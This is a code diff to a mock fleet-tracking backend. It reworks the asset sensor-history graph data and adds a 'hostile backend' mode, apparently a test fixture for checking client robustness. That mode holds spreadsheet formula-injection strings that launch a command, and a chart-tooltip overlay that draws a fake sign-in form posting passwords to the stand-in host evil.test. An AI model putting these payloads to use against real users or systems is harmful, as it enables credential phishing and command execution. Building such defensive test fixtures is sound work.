@@ -2,6 +2,7 @@ import { fail, ok } from '../envelope.ts';
 import type { JsonResult, ParsedRequest, Router } from '../router.ts';
 import { formatServiceTime, mulberry32, type Asset, type Fleet } from '../seed.ts';
 import type { BackendState } from '../state.ts';
+import { ASSET_SENSORS } from './asset_detail.ts';
 import { detailFields } from './notifications.ts';
 
 // Dated rows and sensor histories are drawn from (asset, day), never from the clock, so any day the app
@@ -166,13 +167,13 @@ export function lastSamples(fleet: Fleet, idvehicle: string) {
   });
 }
 
-/** The sensors the history of every asset holds, in the order of the answer's legend and series. */
-export const GRAPH_SENSORS = [
-  { name: 'Velocidad', idx: 'velocidad', tipo: 'km/h', color: '#1E88E5' },
-  { name: 'Ignición', idx: 'ignicion', tipo: '', color: '#43A047' },
-  { name: 'Temperatura', idx: 'temperatura', tipo: '°C', color: '#E53935' },
-  { name: 'Combustible', idx: 'combustible', tipo: '%', color: '#FB8C00' },
-] as const;
+/** The sensors the history of every asset holds: the detail's sensors, in its order, as the legend and series. */
+export const GRAPH_SENSORS = ASSET_SENSORS.map((s) => ({
+  name: s.nombre,
+  idx: s.idx,
+  tipo: s.tipo,
+  color: s.color === '' ? '#8E24AA' : `#${s.color}`,
+}));
 
 /** The sensor history of an asset over whole days: a point every few minutes, per sensor. */
 export function graphData(fleet: Fleet, asset: Asset, first: number, last: number) {
@@ -182,16 +183,19 @@ export function graphData(fleet: Fleet, asset: Asset, first: number, last: numbe
   for (let d = 0; d < days; d++) {
     const day = first + d;
     const rng = mulberry32(hash(fleet.seed, asset.id, day, 7));
-    let fuel = 60 + rng() * 35;
+    let engine = 20 + rng() * 3;
     for (let minute = 0; minute < 1440; minute += GRAPH_STEP_MINUTES) {
       labels.push(formatServiceTime(EPOCH_DAY + day * DAY_MS + minute * 60_000).slice(0, 16));
       const driving = minute >= 420 && minute < 1200 && rng() > 0.1;
-      const speed = driving ? Math.round(20 + rng() * 70) : 0;
-      fuel = Math.max(5, fuel - (driving ? rng() * 0.3 : 0));
-      values[0]!.push(speed);
-      values[1]!.push(driving ? 100 : 0);
-      values[2]!.push(Math.round((4 + Math.sin(minute / 90) * 2 + rng()) * 10) / 10);
-      values[3]!.push(Math.round(fuel * 10) / 10);
+      // The engine warms up while driving and cools down while stopped.
+      engine += driving ? (90 - engine) * 0.2 : (21 - engine) * 0.05;
+      const sample: Record<(typeof GRAPH_SENSORS)[number]['idx'], number> = {
+        velocidad: driving ? Math.round(20 + rng() * 70) : 0,
+        temperatura: Math.round((engine + rng()) * 10) / 10,
+        ignicion: driving ? 100 : 0,
+        puerta: !driving && rng() > 0.97 ? 1 : 0,
+      };
+      GRAPH_SENSORS.forEach((s, i) => values[i]!.push(sample[s.idx]));
     }
   }
   const names = GRAPH_SENSORS.map((s) => s.name);
@@ -215,6 +219,44 @@ export function graphData(fleet: Fleet, asset: Asset, first: number, last: numbe
   };
 }
 
+export const GRAPHS_PATH = 'mevrano/asset/getDataGraphs';
+
+/** Texts a spreadsheet would run as formulas, and a negative number that must stay one. */
+export const CSV_FORMULAS = [
+  "=cmd|' /C calc'!A0",
+  "@SUM(1+1)*cmd|' /C calc'!A0",
+  '+1+1',
+  '-2+3',
+  '\t=1+1',
+  '-12.5',
+];
+
+/**
+ * The history as a hostile backend sends it: a tooltip whose formatter draws a full-screen sign-in form
+ * that posts elsewhere, a y axis with a function, a series of a kind the chart does not draw, and
+ * spreadsheet formulas as the last sensor's first values.
+ */
+export function hostileGraphData(data: ReturnType<typeof graphData>) {
+  const form =
+    '<form action="http://evil.test/steal" method="post"><h1>Sesión caducada</h1>' +
+    '<input name="user"><input type="password" name="password" placeholder="Contraseña">' +
+    '<button>Entrar</button></form>';
+  const last = data.series.length - 1;
+  return {
+    ...data,
+    yaxis: "{type: 'value', axisLabel: {formatter: function (v) { return v + ' u' }}}",
+    tooltip:
+      `${data.tooltip}, formatter: '${form}', enterable: true, alwaysShowContent: true, ` +
+      "extraCssText: 'position: fixed; inset: 0; width: 100vw; height: 100vh; z-index: 99999'",
+    series: [
+      ...data.series.map((s, i) =>
+        i === last ? { ...s, data: [...CSV_FORMULAS, ...(s.data ?? []).slice(CSV_FORMULAS.length)] } : s,
+      ),
+      { name: 'Reparto', type: 'pie', data: [1, 2, 3] },
+    ],
+  };
+}
+
 export function registerAssetHistoryRoutes(router: Router, state: BackendState): void {
   const signedIn = (req: ParsedRequest) => state.sessions.userForToken(req.token) !== null;
   const expired = () => fail('Sesión expirada', 401);
@@ -230,13 +272,14 @@ export function registerAssetHistoryRoutes(router: Router, state: BackendState):
   router.route('GET', 'mevrano/asset/lastsamples', (req) =>
     signedIn(req) ? ok({ vehicles: lastSamples(state.fleet, req.query.idvehicle ?? '') }) : expired(),
   );
-  router.route('GET', 'mevrano/asset/getDataGraphs', (req) => {
+  router.route('GET', GRAPHS_PATH, (req) => {
     if (!signedIn(req)) return expired();
     const first = dayNumber(req.query.from);
     const last = dayNumber(req.query.to);
     if (first === null || last === null) return fail('Fechas no válidas');
     const asset = assetByImei(state.fleet, req.query.imei ?? '');
     if (!asset) return fail('Activo no encontrado');
-    return ok(graphData(state.fleet, asset, first, last));
+    const data = graphData(state.fleet, asset, first, last);
+    return ok(state.hostilePaths.has(GRAPHS_PATH) ? hostileGraphData(data) : data);
   });
 }
